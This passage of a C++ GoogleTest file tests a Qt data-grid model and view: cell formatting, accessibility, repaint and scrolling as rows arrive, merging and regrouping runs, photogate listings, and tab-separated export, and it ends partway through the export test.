// SPDX-FileCopyrightText: 2026 The QLX developers
// SPDX-License-Identifier: GPL-3.0-or-later

#include "ViewTestSupport.h"

#include "engine/core/TGlobals.h"
#include "engine/core/TLanguageTexts.h"
#include "engine/core/uMsgBox.h"
#include "engine/storeddata/TCsvTable.h"
#include "engine/workbook/TGridSerie.h"
#include "engine/workbook/TRunList.h"
#include "tests/support/TestSupport.h"
#include "ui/dialogs/uDecimals.h"
#include "ui/views/TFGridViewForm.h"
#include "ui/views/TFrmCustomGrid.h"
#include "ui/views/TFrmGridCol.h"
#include "ui/views/TGridCellText.h"
#include "ui/views/TGridModel.h"
#include "ui/views/uGridCellEdit.h"
#include "ui/views/uGridExport.h"
#include "ui/views/uViewWindowHandles.h"

#include <QAccessible>
#include <QAction>
#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QCoreApplication>
#include <QHeaderView>
#include <QLabel>
#include <QLineEdit>
#include <QListWidget>
#include <QPaintEvent>
#include <QPainter>
#include <QProcess>
#include <QProxyStyle>
#include <QScreen>
#include <QScrollBar>
#include <QStandardPaths>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>
#include <QXmlStreamReader>

#include <gtest/gtest.h>

#include <algorithm>
#include <cmath>
#include <functional>
#include <limits>
#include <map>
#include <ostream>

using namespace qlx;
using namespace viewtest;

namespace {

// Marks a cell with no value; the model shows such a cell as empty text.
const double NaN = std::numeric_limits<double>::quiet_NaN();

// Each definition is header, number format, key and a flag. Model columns are 0 row number, 1
// time, then one per definition. The flag set on the second definition is what colours column 3's
// header blue in the first test.
std::vector<TGridColumnDef> TwoColumns()
{
    return {{QStringLiteral("a(V)"), QStringLiteral("0.00"), QStringLiteral("A"), false},
            {QStringLiteral("e(V)"), QStringLiteral("0.0"), QStringLiteral("E"), true}};
}

// The text of every model column of one row, row number and time included.
QStringList RowTexts(const TGridModel& model, int row)
{
    QStringList texts;
    for (int c = 0; c < model.columnCount(); ++c)
        texts << model.CellText(row, c);
    return texts;
}

} // namespace

// Appended rows are {time, a, e}. Time 0.5 shows with four decimals as "0.5000". 1.234 under
// "0.00" shows "1.23" and 2.25 under "0.0" shows "2.3". Row numbers start at 1. RowKey is the time
// in microseconds: 1.0 s gives 1000000.
TEST(GridTable, CellsAreFormattedWhenShownAndNaNLeavesTheCellEmpty)
{
    TGlobalsScope scope;
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    EXPECT_EQ(model.rowCount(), 1) << "an empty table shows one empty row";
    model.Append({{0.5, 1.234, NaN}, {1.0, NaN, 2.25}});
    ASSERT_EQ(model.rowCount(), 2);
    EXPECT_EQ(RowTexts(model, 0), (QStringList{"1", "0.5000", "1.23", ""}));
    EXPECT_EQ(RowTexts(model, 1), (QStringList{"2", "1.0000", "", "2.3"}));
    EXPECT_EQ(model.RowKey(1), 1000000u);
    EXPECT_EQ(model.headerData(3, Qt::Horizontal, Qt::ForegroundRole).value<QBrush>().color(), QColor(Qt::blue));
    // A definition without the flag leaves the header colour unset, to the view's default.
    EXPECT_FALSE(model.headerData(2, Qt::Horizontal, Qt::ForegroundRole).isValid());

    // The rows were appended under the default language. Texts switching to decimal commas
    // afterwards shows that cells are formatted each time they are shown, not stored as text.
    Globals().LanguageIndex = 2;
    EXPECT_EQ(RowTexts(model, 0), (QStringList{"1", "0,5000", "1,23", ""}));
}

// The time column's header names its unit, as the chart's time axis does ("时间(秒)").
// A screen reader reads a cell through the table's accessible interface: the number
// comes with its column's name and unit, an empty cell with the column alone.
TEST(GridTable, AScreenReaderHearsEachCellWithItsColumnAndUnit)
{
    TGlobalsScope scope;
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    model.Append({{0.5, 1.234, NaN}});
    // The view must be shown before the accessible table interface has cells to query.
    QTableView view;
    view.setModel(&model);
    view.show();
    QAccessibleInterface* table = QAccessible::queryAccessibleInterface(&view);
    ASSERT_TRUE(table && table->tableInterface());
    // A missing cell interface yields "<no cell>", so a failure prints a readable mismatch instead
    // of dereferencing null.
    const auto cell = [&](int row, int column) {
        QAccessibleInterface* face = table->tableInterface()->cellAt(row, column);
        return face ? face->text(QAccessible::Name) : QStringLiteral("<no cell>");
    };
    EXPECT_EQ(cell(0, 2), QStringLiteral("a(V): 1.23"));
    EXPECT_EQ(cell(0, 3), QStringLiteral("e(V)"));
    EXPECT_EQ(cell(0, 1), model.headerData(1, Qt::Horizontal).toString() + QStringLiteral(": 0.5000"));
}

// The header is built from the language texts as time, then the second unit in parentheses. With
// the texts the scope starts with, that is "时间(秒)".
TEST(GridTable, TheTimeHeaderCarriesItsUnit)
{
    TGlobalsScope scope;
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    EXPECT_EQ(model.headerData(1, Qt::Horizontal, Qt::DisplayRole).toString(),
              LangTexts().UGridViewForm_Time + u'(' + LangTexts().Unit_Second + u')');
    EXPECT_EQ(model.headerData(1, Qt::Horizontal, Qt::DisplayRole).toString(), QStringLiteral("时间(秒)"));
}

// `count` rows of a run from row `first` on.
TMDRealArray RunRows(int first, int count)
{
    // Row r has time r*0.01 s, a = sin(r*0.1) and e = r*0.5, except every third row (r % 3 == 0),
    // where e is NaN. For example, r = 3 gives {0.03, sin(0.3), NaN}.
    TMDRealArray rows;
    for (int r = first; r < first + count; ++r)
        rows.push_back({r * 0.01, std::sin(r * 0.1), r % 3 == 0 ? NaN : r * 0.5});
    return rows;
}

// A shown table of 500 x 300 holding `rows` rows of the run.
void ShowTable(TFGridViewForm& form, int rows)
{
    // Processing events after show lets the first layout and paint happen before the test measures
    // or installs filters.
    form.Model()->SetColumns(TwoColumns(), false);
    form.AppendData(RunRows(0, rows));
    form.resize(500, 300);
    form.show();
    QCoreApplication::processEvents();
}

// What the screen holds of the window: the pixels last painted, not a fresh rendering.
QImage OnScreen(QWidget& window)
{
    // Pending paints are flushed first. grabWindow then reads the pixels from the screen by window
    // id. Converting to RGB32 makes the result comparable with Rendered's.
    QCoreApplication::processEvents();
    return window.screen()->grabWindow(window.winId()).toImage().convertToFormat(QImage::Format_RGB32);
}

// The parts of a widget that were painted.
class TPaintWitness : public QObject {
public:
    // Adds each paint event's region to Painted and returns false, so the widget still paints
    // normally.
    bool eventFilter(QObject*, QEvent* event) override
    {
        if (event->type() == QEvent::Paint)
            Painted += static_cast<QPaintEvent*>(event)->region();
        return false;
    }
    QRegion Painted;
};

// What a fresh rendering of the whole window gives.
QImage Rendered(QWidget& window)
{
    // grab() paints the whole widget afresh into a pixmap, independent of what the screen last
    // received.
    return window.grab().toImage().convertToFormat(QImage::Format_RGB32);
}

// The table starts with 3 rows, then takes rows 3 to 42 in ten batches of four, with events
// processed between batches as during a live run.
TEST(GridTable, RowsArrivingIntoViewShowAsAFreshRenderingOfTheTable)
{
    TGlobalsScope scope;
    TFGridViewForm live;
    ShowTable(live, 3);
    for (int first = 3; first < 43; first += 4) {
        live.AppendData(RunRows(first, 4));
        QCoreApplication::processEvents();
    }
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(live);
        EXPECT_EQ(screen, Rendered(live));
    }

    // Scrolled to the end, the rows that arrive there show as well.
    live.Grid()->scrollToBottom();
    QCoreApplication::processEvents();
    live.AppendData(RunRows(43, 5));
    live.Grid()->scrollToBottom();
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(live);
        EXPECT_EQ(screen, Rendered(live));
    }
}

// 100 rows overflow the 300-pixel view, so the 80 appended rows land below it. The filter is
// installed only after the first paint, so it sees only paints caused by appending. None may
// occur, yet the scroll range must grow.
TEST(GridTable, RowsArrivingBelowTheViewLeaveTheShownCellsUnpainted)
{
    TGlobalsScope scope;
    TFGridViewForm form;
    ShowTable(form, 100);
    const int range = form.Grid()->verticalScrollBar()->maximum();
    TPaintWitness witness;
    form.Grid()->viewport()->installEventFilter(&witness);
    form.AppendData(RunRows(100, 80));
    QCoreApplication::processEvents();
    EXPECT_TRUE(witness.Painted.isEmpty())
        << "painted " << witness.Painted.boundingRect().height() << " rows of pixels";
    EXPECT_GT(form.Grid()->verticalScrollBar()->maximum(), range);
    // The range reaches the same last row as a table laid out afresh.
    for (int first = 180; first < 400; first += 55)
        form.AppendData(RunRows(first, 55));
    QCoreApplication::processEvents();
    EXPECT_TRUE(witness.Painted.isEmpty());
    const int grown = form.Grid()->verticalScrollBar()->maximum();
    // doItemsLayout lays the whole table out again. An unchanged maximum shows the incrementally
    // grown range was exact.
    form.Grid()->doItemsLayout();
    EXPECT_EQ(grown, form.Grid()->verticalScrollBar()->maximum());

    // Any other change paints the table again.
    form.Model()->SetColumns(TwoColumns(), false);
    QCoreApplication::processEvents();
    EXPECT_FALSE(witness.Painted.isEmpty());
}

// Held at the bottom, appended rows keep the scroll value, measured in rows here since it is
// passed to rowViewportPosition. The top row realigns to a whole row once, and later batches paint
// nothing.
TEST(GridTable, HeldAtTheEndTheRowsAlignOnceAndLaterRowsPaintNothing)
{
    TGlobalsScope scope;
    TFGridViewForm form;
    ShowTable(form, 100);
    QTableView& grid = *form.Grid();
    grid.scrollToBottom();
    QCoreApplication::processEvents();
    const int top = grid.verticalScrollBar()->value();
    form.AppendData(RunRows(100, 60));
    QCoreApplication::processEvents();
    EXPECT_EQ(grid.verticalScrollBar()->value(), top) << "the shown rows stay";
    EXPECT_EQ(grid.rowViewportPosition(top), 0) << "the top row is whole again";
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(form);
        EXPECT_EQ(screen, Rendered(form));
    }

    // Installed only after the alignment, so it sees only paints from the later batches: rows 160
    // to 399 in four batches of 60.
    TPaintWitness cells;
    grid.viewport()->installEventFilter(&cells);
    for (int first = 160; first < 400; first += 60) {
        form.AppendData(RunRows(first, 60));
        QCoreApplication::processEvents();
    }
    EXPECT_TRUE(cells.Painted.isEmpty());
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(form);
        EXPECT_EQ(screen, Rendered(form));
    }
}

// Counts how often the style draws a scroll bar.
class TBarDrawings : public QProxyStyle {
public:
    // Counts each scroll-bar draw, then draws as the base style would. Count is mutable because
    // this override is const.
    void drawComplexControl(ComplexControl control, const QStyleOptionComplex* option, QPainter* painter,
                            const QWidget* widget) const override
    {
        if (control == CC_ScrollBar)
            ++Count;
        QProxyStyle::drawComplexControl(control, option, painter, widget);
    }
    mutable int Count = 0;
};

// 20000 rows give a long range. Five batches of 80 rows each follow the end, and the bar's style
// must not be asked to draw, because the handle stays at the bottom. The newest row must still be
// fully inside the viewport.
TEST(GridTable, FollowingTheEndTheStyleDrawsTheBarOnlyWhenItsLookChanges)
{
    TGlobalsScope scope;
    TBarDrawings drawings;
    TFGridViewForm form;
    ShowTable(form, 20000);
    QTableView& grid = *form.Grid();
    // The counting style is set on the vertical bar alone, so other widgets' drawings do not add
    // to Count.
    grid.verticalScrollBar()->setStyle(&drawings);
    grid.scrollToBottom();
    QCoreApplication::processEvents();
    const int before = drawings.Count;
    for (int first = 20000; first < 20400; first += 80) {
        form.AppendData(RunRows(first, 80));
        grid.scrollToBottom();
        QCoreApplication::processEvents();
    }
    EXPECT_EQ(grid.verticalScrollBar()->value(), grid.verticalScrollBar()->maximum());
    const int last = form.Model()->rowCount() - 1;
    EXPECT_GE(grid.rowViewportPosition(last), 0) << "the newest row is in view";
    EXPECT_LE(grid.rowViewportPosition(last) + grid.rowHeight(last), grid.viewport()->height());
    EXPECT_EQ(drawings.Count, before) << "the handle stayed at the bottom";
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(form);
        EXPECT_EQ(screen, Rendered(form));
    }
    // The bar as a plain one in the same place draws itself.
    QScrollBar* bar = grid.verticalScrollBar();
    // A fresh bar with the same style, range, page step, value and size. Equal pixels show the
    // skipped draws left the real bar looking as it should.
    QScrollBar plain(Qt::Vertical);
    plain.setStyle(bar->style());
    plain.setRange(bar->minimum(), bar->maximum());
    plain.setPageStep(bar->pageStep());
    plain.setValue(bar->value());
    plain.resize(bar->size());
    const QImage drawn = bar->grab().toImage().convertToFormat(QImage::Format_RGB32);
    EXPECT_EQ(drawn, plain.grab().toImage().convertToFormat(QImage::Format_RGB32));
    // Pixels 30 from the bottom and 30 from the top must differ, so the handle is actually drawn
    // near the bottom.
    EXPECT_NE(drawn.pixel(drawn.width() / 2, drawn.height() - 30), drawn.pixel(drawn.width() / 2, 30))
        << "the handle shows at the bottom";

    // Moved back, the handle leaves the bottom and the bar is drawn again.
    grid.verticalScrollBar()->setValue(grid.verticalScrollBar()->maximum() - 5000);
    QCoreApplication::processEvents();
    EXPECT_GT(drawings.Count, before);
    {
        // The screen first: rendering lays the table out again.
        const QImage screen = OnScreen(form);
        EXPECT_EQ(screen, Rendered(form));
    }
}

// With no definitions only the row-number and time columns remain. The table still shows one row,
// with an empty time cell, even after a row was appended.
TEST(GridTable, WithoutColumnsTheTableHasTwoColumnsAndOneEmptyRow)
{
    TGridModel model;
    model.SetColumns({}, false);
    model.Append({{0.1}});
    EXPECT_EQ(model.columnCount(), 2);
    EXPECT_EQ(model.rowCount(), 1);
    EXPECT_EQ(model.CellText(0, 1), QString());
}

TEST(GridTable, RowsStopOnceTheTableHoldsMoreThanFiftyThousandRows)
{
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    // 49998 data rows in one call.
    TMDRealArray block(49998, TMDReal{0.0, 1.0, 2.0});
    model.Append(block);
    // 49,998 data rows and the header: the next call still fits, whatever its size.
    model.Append(TMDRealArray(5, TMDReal{1.0, 1.0, 2.0}));
    EXPECT_EQ(model.DataRowCount(), 50003);
    EXPECT_FALSE(model.RowsCut());
    // The table now holds more than the limit, so this row is dropped, and RowsCut reports it
    // until Clear empties the table.
    model.Append({{2.0, 1.0, 2.0}});
    EXPECT_EQ(model.DataRowCount(), 50003);
    EXPECT_TRUE(model.RowsCut());
    model.Clear();
    EXPECT_FALSE(model.RowsCut());
    EXPECT_EQ(model.DataRowCount(), 0);
}

// A second run's rows reach a table that shows a first run's: each time stands in one
// row, the runs' values side by side, whatever the second run's times and however its
// rows arrive.
struct TSecondRun {
    // Case name, the second run's times in seconds, and how many of its rows go in the first of
    // two Append calls.
    const char* name;
    std::vector<double> times;
    std::size_t split; // rows in the first call
};

// Lets gtest print a case by its name.
void PrintTo(const TSecondRun& run, std::ostream* out)
{
    *out << run.name;
}

class RunsSideBySide : public ::testing::TestWithParam<TSecondRun> { };

// The first run fills column a (a = 10t) at 0.0 to 0.3 s. The second run fills column e (e = -10t)
// in two calls split at `split`. The expected table is a map from microsecond key to the pair of
// values, one entry per distinct time and ordered by key, as the model's rows must be. With
// twice_the_rate the union is 0, 0.05, 0.1, 0.15, 0.2, 0.25, 0.3: seven rows.
TEST_P(RunsSideBySide, EachTimeStandsInOneRow)
{
    TGlobalsScope scope;
    const std::vector<double> first{0.0, 0.1, 0.2, 0.3};
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    TMDRealArray rows;
    for (const double t : first)
        rows.push_back({t, 10 * t, NaN});
    model.Append(rows);
    rows.clear();
    for (const double t : GetParam().times)
        rows.push_back({t, NaN, -10 * t});
    const auto split = rows.begin() + static_cast<std::ptrdiff_t>(GetParam().split);
    model.Append(TMDRealArray(rows.begin(), split));
    model.Append(TMDRealArray(split, rows.end()));

    std::map<std::int64_t, std::pair<double, double>> expected;
    // llround rounds to the nearest microsecond, so a time that is inexact in binary cannot land
    // one microsecond short, as a plain cast could make it.
    const auto us = [](double t) { return static_cast<std::int64_t>(std::llround(t * 1e6)); };
    for (const double t : first)
        expected[us(t)] = {10 * t, NaN};
    for (const double t : GetParam().times)
        expected.try_emplace(us(t), NaN, NaN).first->second.second = -10 * t;
    ASSERT_EQ(model.DataRowCount(), static_cast<int>(expected.size()));
    int row = 0;
    for (const auto& [time, values] : expected) {
        EXPECT_EQ(model.RowKey(row), time) << "row " << row;
        EXPECT_EQ(model.CellValue(row, 1), static_cast<double>(time) / 1e6) << "row " << row;
        const double a = model.CellValue(row, 2);
        const double e = model.CellValue(row, 3);
        // NaN never equals NaN, so an expected NaN is checked with isnan.
        EXPECT_TRUE(std::isnan(values.first) ? std::isnan(a) : a == values.first) << "row " << row << ": " << a;
        EXPECT_TRUE(std::isnan(values.second) ? std::isnan(e) : e == values.second) << "row " << row << ": " << e;
        ++row;
    }
}

// points_before_its_trigger puts negative times before the first run's rows. other_times_only
// shares no time, giving eight rows. all_in_one_call leaves the second Append empty.
INSTANTIATE_TEST_SUITE_P(Cases, RunsSideBySide,
                         ::testing::Values(TSecondRun{"same_times", {0.0, 0.1, 0.2, 0.3}, 2},
                                           TSecondRun{"same_times_then_longer", {0.0, 0.1, 0.2, 0.3, 0.4, 0.5}, 3},
                                           TSecondRun{"shorter", {0.0, 0.1}, 1},
                                           TSecondRun{"twice_the_rate", {0.0, 0.05, 0.1, 0.15, 0.2, 0.25}, 3},
                                           TSecondRun{"points_before_its_trigger", {-0.2, -0.1, 0.0, 0.1}, 1},
                                           TSecondRun{"other_times_only", {0.05, 0.15, 0.35, 0.45}, 2},
                                           TSecondRun{"all_in_one_call", {0.0, 0.05, 0.1, 0.4}, 4}),
                         [](const testing::TestParamInfo<TSecondRun>& info) { return std::string(info.param.name); });

// Two rows of one column at the same time stay two rows.
TEST(GridTable, AColumnsOwnRowsOfOneTimeStayRowsOfTheirOwn)
{
    // Both rows at 0.1 in one call stay separate rows. The next call's a = 3.0 at 0.1 becomes a
    // third row, while its e = 4.0 fills the third row's empty e rather than opening a fourth.
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    model.Append({{0.1, 1.0, NaN}, {0.1, 2.0, NaN}});
    model.Append({{0.1, 3.0, NaN}, {0.1, NaN, 4.0}});
    ASSERT_EQ(model.DataRowCount(), 3);
    EXPECT_EQ(model.CellValue(0, 2), 1.0);
    EXPECT_EQ(model.CellValue(1, 2), 2.0);
    EXPECT_EQ(model.CellValue(2, 2), 3.0);
    EXPECT_EQ(model.CellValue(2, 3), 4.0) << "the other column's value joins the last row of its time";
}

// At a start the table keeps the kept runs' columns, empties the others and lets go of
// rows left without a value; new columns come empty.
TEST(GridTable, RegroupedColumnsKeepTheirCellsAndEmptyRowsGo)
{
    // Regroup's second argument gives, for each new column, the old variable it takes its cells
    // from, or -1 for an empty column. Keeping a and emptying e leaves the 0.2 row without any
    // value, so it goes: 2 rows remain.
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    model.Append({{0.0, 1.0, 5.0}, {0.1, 2.0, 6.0}, {0.2, NaN, 7.0}});
    // The same columns, the second emptied.
    model.Regroup(TwoColumns(), {0, -1});
    ASSERT_EQ(model.DataRowCount(), 2);
    EXPECT_EQ(model.CellValue(1, 2), 2.0);
    EXPECT_TRUE(std::isnan(model.CellValue(0, 3)));
    EXPECT_EQ(model.RowKey(1), 100000);

    // A column put before the kept one, and one after it.
    std::vector<TGridColumnDef> three = TwoColumns();
    three.insert(three.begin(), {QStringLiteral("n"), QStringLiteral("0.0"), QStringLiteral("N"), false});
    // The new layout is n (empty), a (old variable 0) and e (empty), at model columns 2, 3 and 4.
    // The kept a values therefore move one column to the right.
    model.Regroup(three, {-1, 0, -1});
    ASSERT_EQ(model.VariableCount(), 3);
    ASSERT_EQ(model.DataRowCount(), 2);
    EXPECT_TRUE(std::isnan(model.CellValue(0, 2)));
    EXPECT_EQ(model.CellValue(0, 3), 1.0);
    EXPECT_EQ(model.CellValue(1, 3), 2.0);
    EXPECT_TRUE(std::isnan(model.CellValue(1, 4)));
    EXPECT_EQ(model.CellText(1, 1), QStringLiteral("0.1000"));
    // Rows that come afterwards join the kept ones by time.
    model.Append({{0.1, 8.0, NaN, 9.0}, {0.3, 8.5, NaN, 9.5}});
    ASSERT_EQ(model.DataRowCount(), 3);
    EXPECT_EQ(model.CellValue(1, 2), 8.0);
    EXPECT_EQ(model.CellValue(1, 3), 2.0);
    EXPECT_EQ(model.RowKey(2), 300000);
}

// Columns regrouped after runs were kept, renamed or deleted: the views are told of
// the columns and rows that leave or come, never reset (a column that stays keeps
// its width), and the table reads as one filled afresh with the regrouped cells.
TEST(GridTable, RegroupTellsTheViewsWhatChangedWithoutAReset)
{
    // A definition from key and header, with format "0.0" and the flag unset.
    const auto column = [](const char* key, const char* header) {
        return TGridColumnDef{QString::fromLatin1(header), QStringLiteral("0.0"), QString::fromLatin1(key), false};
    };
    // The layout and rows before the regroup, the layout after, the source of each new column, and
    // the rows expected afterwards.
    struct TCase {
        const char* name;
        std::vector<TGridColumnDef> before;
        TMDRealArray rows;
        std::vector<TGridColumnDef> after;
        std::vector<int> source;
        // The rows a table filled afresh with the regrouped cells shows.
        TMDRealArray fresh;
    };
    // In the deleted-run case, rows at 0.05, 0.15 and 0.16 had only c, so they go: one lone row
    // and a stretch of two. In "every row goes", a had no value anywhere, so the expected table is
    // empty.
    const std::vector<TCase> cases = {
        {"a run kept: its cells move to its own columns",
         {column("A", "a"), column("B", "b")},
         {{0.0, 1.0, 5.0}, {0.1, 2.0, 6.0}},
         {column("A", "a"), column("B", "b"), column("A_R1", "1\na"), column("B_R1", "1\nb")},
         {-1, -1, 0, 1},
         {{0.0, NaN, NaN, 1.0, 5.0}, {0.1, NaN, NaN, 2.0, 6.0}}},
        {"a run deleted: rows of its own times go, in stretches",
         {column("A", "a"), column("C", "c")},
         {{0.0, 1.0, 9.0}, {0.05, NaN, 9.5}, {0.1, 2.0, NaN}, {0.15, NaN, 8.5}, {0.16, NaN, 8.0}, {0.2, 3.0, 7.0}},
         {column("A", "a")},
         {0},
         {{0.0, 1.0}, {0.1, 2.0}, {0.2, 3.0}}},
        {"a run renamed: only its header changes",
         {column("A", "a"), column("A_R1", "1\na")},
         {{0.0, 1.0, 4.0}},
         {column("A", "a"), column("A_R1", "heavy\na")},
         {0, 1},
         {{0.0, 1.0, 4.0}}},
        {"every row goes",
         {column("A", "a"), column("C", "c")},
         {{0.0, NaN, 9.0}, {0.1, NaN, 8.0}},
         {column("A", "a")},
         {0},
         {}},
        {"columns leave and come on both sides",
         {column("A", "a"), column("B", "b"), column("C", "c")},
         {{0.0, 1.0, 2.0, 3.0}, {0.1, 4.0, 5.0, 6.0}},
         {column("N", "n"), column("B", "b"), column("M", "m")},
         {-1, 1, -1},
         {{0.0, NaN, 2.0, NaN}, {0.1, NaN, 5.0, NaN}}},
    };
    for (const TCase& c : cases) {
        SCOPED_TRACE(c.name);
        TGridModel model;
        model.SetColumns(c.before, false);
        model.Append(c.rows);
        // A view counts its rows and columns from what it is told.
        QTableView view;
        view.setModel(&model);
        // The first variable column, where it stays, keeps the width given it.
        view.horizontalHeader()->resizeSection(2, 77);
        // The width check only applies when the first variable keeps its key. In the last case A
        // gives way to N, so the check is skipped there.
        const bool firstStays = c.before.front().Key == c.after.front().Key;
        int resets = 0;
        // Any reset during Regroup fails the test: changes must come as row and column moves.
        QObject::connect(&model, &QAbstractItemModel::modelReset, [&] { ++resets; });
        model.Regroup(c.after, c.source);
        EXPECT_EQ(resets, 0);
        EXPECT_EQ(view.horizontalHeader()->count(), model.columnCount());
        EXPECT_EQ(view.verticalHeader()->count(), model.rowCount());
        if (firstStays) {
            EXPECT_EQ(view.horizontalHeader()->sectionSize(2), 77);
        }

        TGridModel fresh;
        fresh.SetColumns(c.after, false);
        fresh.Append(c.fresh);
        ASSERT_EQ(model.rowCount(), fresh.rowCount());
        ASSERT_EQ(model.columnCount(), fresh.columnCount());
        // The rows compared start at -1; CellText is asked for that row as well on both tables.
        for (int r = -1; r < fresh.rowCount(); ++r)
            for (int col = 0; col < fresh.columnCount(); ++col)
                EXPECT_EQ(model.CellText(r, col), fresh.CellText(r, col)) << "row " << r << ", column " << col;
    }
}

// The real table, counting the values handed to it.
struct TCountingGrid : IGridWindow {
    // The real grid window from the inherited factory. Every override forwards to it; AppendData
    // counts on the way.
    std::unique_ptr<IGridWindow> Inner = CreateGridWindow();
    long long Values = 0;
    void Dock(QObject* parent) override { Inner->Dock(parent); }
    void SetView(TView* view, TWorkBook* workbook) override { Inner->SetView(view, workbook); }
    int AddColumns(TGridSerie& serie) override { return Inner->AddColumns(serie); }
    // Counts the non-NaN values of each row, skipping index 0, the time.
    void AppendData(const TMDRealArray& rows) override
    {
        for (const TMDReal& row : rows)
            Values += std::count_if(row.begin() + 1, row.end(), [](double v) { return !std::isnan(v); });
        Inner->AppendData(rows);
    }
    void ClearGrid() override { Inner->ClearGrid(); }
    bool StartOverKeeping(const std::function<bool(const QString&)>& settled) override
    {
        return Inner->StartOverKeeping(settled);
    }
};

// Keeps a pointer to the last grid window made, so the test can read its count and reach its form.
struct TCountingWindows : RealWindows {
    TCountingGrid* Grid = nullptr;
    std::unique_ptr<IGridWindow> CreateGridWindow() override
    {
        auto grid = std::make_unique<TCountingGrid>();
        Grid = grid.get();
        return grid;
    }
};

// A start with many kept runs costs the table what it costs with one: the kept runs'
// values stay where they are shown, and only the new run's (and the run kept at this
// start) are handed to it.
class TableStartWithKeptRuns : public ::testing::TestWithParam<int> { };

// Each earlier run has 40 rows, the new one 3. After GetParam() runs, starting the new run keeps
// the last run. The values handed to the grid at that start must be the new run's 3 plus the kept
// run's 40, whatever the number of runs kept before.
TEST_P(TableStartWithKeptRuns, TakesOnlyTheNewRunsValues)
{
    constexpr int kRows = 40;
    constexpr int kNewRows = 3;
    TGlobalsScope scope;
    TCountingWindows windows;
    std::unique_ptr<TWorkBook> workbook = MakeWorkBook(windows);
    const TColumnPtr v = AddColumn(*workbook, QStringLiteral("v"));
    TView* view = AddView(*workbook, QStringLiteral("T"), QStringLiteral("GRID"));
    // Null if no grid window was made; the handle gives access to the form behind the window.
    TFGridViewForm* grid = windows.Grid ? dynamic_cast<TGridWindowHandle*>(windows.Grid->Inner.get())->Form() : nullptr;
    ASSERT_TRUE(grid);
    grid->ShowAllColumns();
    // With every run kept, each start turns the previous run into a column of its own.
    workbook->Runs().SetKeepEveryRun(true);
    // What the start button does to the workbook, then the run's rows.
    const auto run = [&](int rows) {
        if (workbook->HoldsRunRows())
            workbook->KeepCurrentRun();
        workbook->ResetAllSeries();
        workbook->ClearRunData();
        workbook->BeginRun();
        for (int i = 0; i < rows; ++i)
            v->AddItem(TDataItem{static_cast<std::uint32_t>(i) * 10000u, 1000.0 * workbook->Runs().Count() + i, 0});
        view->FetchAll();
    };
    // The first call has nothing to keep, so GetParam() calls leave GetParam() - 1 kept runs and
    // one current run.
    for (int i = 0; i < GetParam(); ++i)
        run(kRows);
    const long long before = windows.Grid->Values;
    run(kNewRows);
    // The start just made keeps the last 40-row run, bringing the count of kept runs to
    // GetParam().
    ASSERT_EQ(workbook->Runs().Count(), GetParam());
    EXPECT_EQ(windows.Grid->Values - before, kNewRows + kRows)
        << "the start takes the new run and the run just kept, not every kept run again";

    const TGridModel& model = *grid->Model();
    // Every run uses keys 0 to 390000, so the 3 new rows share keys with the first kept rows, and
    // the table holds 40 rows.
    ASSERT_EQ(model.DataRowCount(), kRows);
    ASSERT_EQ(model.VariableCount(), GetParam() + 1);
    for (int row = 0; row < kRows; ++row) {
        EXPECT_EQ(model.RowKey(row), row * 10000);
        for (int c = 0; c < model.VariableCount(); ++c) {
            const TColumnPtr column = workbook->FindColumn(model.Column(c).Key);
            ASSERT_TRUE(column);
            // Model column c + 2 skips the row-number and time columns.
            const double cell = model.CellValue(row, c + 2);
            // The new run has only 3 rows, so its cells from row 3 on must be empty.
            if (row < column->ItemCount())
                EXPECT_EQ(cell, column->GetItem(row).Value) << qPrintable(column->VarName()) << " row " << row;
            else
                EXPECT_TRUE(std::isnan(cell)) << qPrintable(column->VarName()) << " row " << row;
        }
    }
}

// Names the cases after the number of runs, such as "5KeptRuns".
INSTANTIATE_TEST_SUITE_P(Runs, TableStartWithKeptRuns, ::testing::Values(1, 5, 20),
                         [](const ::testing::TestParamInfo<int>& info) {
                             return std::to_string(info.param) + "KeptRuns";
                         });

// A photogate column going 0, 0, 1, 1, 0, 0 lists the two changes; each listed row
// gets the time its state lasted when the following sample arrives.
class PhotogateListing : public ::testing::TestWithParam<int> { };

TEST_P(PhotogateListing, IsTheSameInOneCallAndSplitOverTwo)
{
    const TMDRealArray samples{{0.0, 0}, {0.1, 0}, {0.2, 1}, {0.3, 1}, {0.4, 0}, {0.5, 0}};
    TGridModel model;
    // The second argument, true, makes the table list changes of the single column's state instead
    // of every sample.
    model.SetColumns({{QStringLiteral("gate"), QStringLiteral("0.00"), QStringLiteral("G"), false}}, true);
    for (int round = 0; round < 2; ++round) {
        // Split points 0 to 6 include an empty first call and an empty second call. The listing
        // must not depend on where the samples were cut.
        const auto split = samples.begin() + GetParam();
        model.Append(TMDRealArray(samples.begin(), split));
        model.Append(TMDRealArray(split, samples.end()));
        ASSERT_EQ(model.DataRowCount(), 2) << "round " << round;
        EXPECT_EQ(RowTexts(model, 0), (QStringList{"1", "0.300000", "1"}));
        EXPECT_EQ(RowTexts(model, 1), (QStringList{"2", "0.200000", "0"}));
        EXPECT_EQ(model.RowKey(0), 200000u);
        // A cleared table starts its listing from nothing again.
        model.Clear();
    }
}

INSTANTIATE_TEST_SUITE_P(SplitAt, PhotogateListing, ::testing::Values(0, 2, 3, 4, 5, 6));

// The file starts with the UTF-8 byte order mark. The header has the time without its unit, then
// each column's header. Each cell, the last included, is followed by a tab, and each line ends
// with CRLF. The row number is not written, and a NaN cell is left empty. A path whose folder does
// not exist gives -1.
TEST(GridExport, WritesEveryCellButTheRowNumberEachWithATabAndCrLf)
{
    TGlobalsScope scope;
    QTemporaryDir dir;
    TGridModel model;
    model.SetColumns(TwoColumns(), false);
    model.Append({{0.5, 1.0, NaN}});
    const QString path = dir.filePath(QStringLiteral("t.xls"));
    EXPECT_EQ(SaveGridAsText(path, model), 1);
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
